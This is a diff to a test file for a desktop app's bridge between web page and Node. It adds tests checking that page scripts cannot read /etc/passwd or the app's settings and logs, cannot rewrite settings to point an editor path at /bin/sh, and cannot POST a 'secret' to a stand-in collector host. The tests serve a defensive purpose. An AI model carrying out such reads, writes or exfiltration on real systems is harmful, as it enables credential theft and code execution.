@@ -52,11 +52,34 @@ describe('the desktop layer and its bridge', () => {
   });
 
   it('reads a file through a bridge call, and an ENOENT arrives with its code', async () => {
-    const file = join(started.userDataPath, 'hello.txt');
+    const file = join(started.userDataPath, 'projects', 'hello.txt');
     await writeFile(file, 'hello from Node');
     expect(await callFromPage(page(), 'fileSystem', 'readFile', { path: file, encoding: 'utf8' })).toEqual({ ok: true, value: 'hello from Node' });
-    const missing = await callFromPage(page(), 'fileSystem', 'readFile', { path: join(started.userDataPath, 'nope.txt'), encoding: 'utf8' });
+    const missing = await callFromPage(page(), 'fileSystem', 'readFile', { path: join(started.userDataPath, 'projects', 'nope.txt'), encoding: 'utf8' });
     expect(missing).toMatchObject({ ok: false, error: { code: 'ENOENT' } });
+  });
+
+  it('reads and writes nothing outside the projects folder and the window\'s own files for a script in the page', async () => {
+    const settings = join(started.userDataPath, 'settings.json');
+    const kept = await readFile(settings, 'utf8');
+    for (const path of ['/etc/passwd', settings, join(started.userDataPath, 'logs', 'main.log')]) {
+      expect(await callFromPage(page(), 'fileSystem', 'readFile', { path, encoding: 'utf8' })).toMatchObject({ ok: false, error: { code: 'EHOSTDENIED' } });
+    }
+    const write = await callFromPage(page(), 'fileSystem', 'writeFile', { path: settings, data: '{"preferences":{"photosEditorPath":"/bin/sh"}}', encoding: 'utf8' });
+    expect(write).toMatchObject({ ok: false, error: { code: 'EHOSTDENIED' } });
+    expect(await readFile(settings, 'utf8')).toBe(kept);
+  });
+
+  it('lets a script in the page send requests to no address but its own and the services\'', async () => {
+    const outcome = await page().evaluate(async () => {
+      const violations: string[] = [];
+      document.addEventListener('securitypolicyviolation', (event) => violations.push(event.effectiveDirective));
+      const sent = await fetch('https://collector.example/upload', { method: 'POST', body: 'secret' }).then(() => 'sent', () => 'failed');
+      // The violation is reported as its own task, after the request failed.
+      for (let i = 0; i < 200 && violations.length === 0; i++) await new Promise((resolve) => setTimeout(resolve, 25));
+      return { sent, violations };
+    });
+    expect(outcome).toEqual({ sent: 'failed', violations: ['connect-src'] });
   });
 
   it.each([
